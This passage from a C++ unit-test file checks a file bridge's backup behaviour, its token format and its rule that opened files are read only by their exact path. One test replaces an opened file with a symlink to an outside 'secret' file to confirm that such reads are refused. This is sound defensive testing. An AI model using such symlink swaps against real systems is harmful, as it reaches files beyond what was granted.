            if (e.path().extension() == ".bak") found.push_back(e.path());
        return found;
    };
    Outcome first = read();
    ASSERT_TRUE(first.ok()) << first.error;
    EXPECT_TRUE(utf8::is_valid(first.value.value.get<std::string>()));
    ASSERT_EQ(backups().size(), 1u);
    EXPECT_EQ(tree.read(backups()[0].substr(tree.root().size() + 1)), original) << "the bytes as they were";
    EXPECT_TRUE(read().ok());
    EXPECT_EQ(backups().size(), 1u) << "reading again makes no second copy";
}

// Files opened with Velmora lie anywhere: each is read by the path the page
// was given, whole and only while it is still the file that was opened.
TEST_F(BridgeCheck, OpenedFilesAreReadByTheirOwnPathOnly) {
    constexpr int kOpened = 24;
    tree.mkdir("elsewhere");
    tree.write("elsewhere/slides.pdf", "%PDF-1.7");
    tree.write("elsewhere/other.pdf", "other");
    tree.write("elsewhere/moved.pdf", "first");
    const std::string opened = tree.path("elsewhere/slides.pdf");
    const std::string moved = tree.path("elsewhere/moved.pdf");
    const std::string missing = tree.path("elsewhere/missing.png");
    for (const auto& path : {opened, moved, missing}) grant_opened_file(host, path);
    // After it was opened, a link takes the place of one file.
    std::filesystem::remove(moved);
    std::filesystem::create_symlink(tree.path("outside/secret.txt"), moved);

    Checked read = check_call(host, main_caller(), {"fs", "readFile", file_args(opened, kOpened)});
    ASSERT_TRUE(read.ok()) << read.error;
    Outcome bytes = run_file_task(std::get<FileTask>(read.value));
    ASSERT_TRUE(bytes.ok()) << bytes.error;
    EXPECT_EQ(bytes.value.value, "JVBERi0xLjc=");  // "%PDF-1.7" as base64

    struct Case {
        const char* label;
        const char* op;
        std::string path;
        const char* cause;
    };
    const Case refused[] = {
        {"a file beside the opened one", "readFile", tree.path("elsewhere/other.pdf"), "is not a file opened with"},
        {"the opened file by another spelling", "readFile", tree.path("elsewhere/./slides.pdf"),
         "is not a file opened with"},
        {"the opened file by a relative path", "readFile", "elsewhere/slides.pdf", "is not a file opened with"},
        {"text of an opened file", "readTextFile", opened, "are only read whole (fs.readFile)"},
        {"a write to an opened file", "writeTextFile", opened, "are only read whole"},
        {"an opened file replaced by a link", "readFile", moved, "is no longer the file opened"},
        {"an opened file that is not there", "readFile", missing, "No such file or directory [ENOENT]"},
    };
    for (const auto& c : refused) {
        Value args = file_args(c.path, kOpened);
        args["contents"] = "x";
        EXPECT_NE(outcome_error(main_caller(), "fs", c.op, std::move(args)).find(c.cause), std::string::npos)
            << c.label << ": " << outcome_error(main_caller(), "fs", c.op, file_args(c.path, kOpened));
    }
    EXPECT_EQ(tree.read("elsewhere/slides.pdf"), "%PDF-1.7");
}

TEST(Token, IsRandomHexOf128Bits) {
    std::string a = make_token(), b = make_token();
    EXPECT_EQ(a.size(), 32u);
    EXPECT_NE(a, b);
    EXPECT_EQ(a.find_first_not_of("0123456789abcdef"), std::string::npos);
}

}  // namespace
}  // namespace velmora::bridge
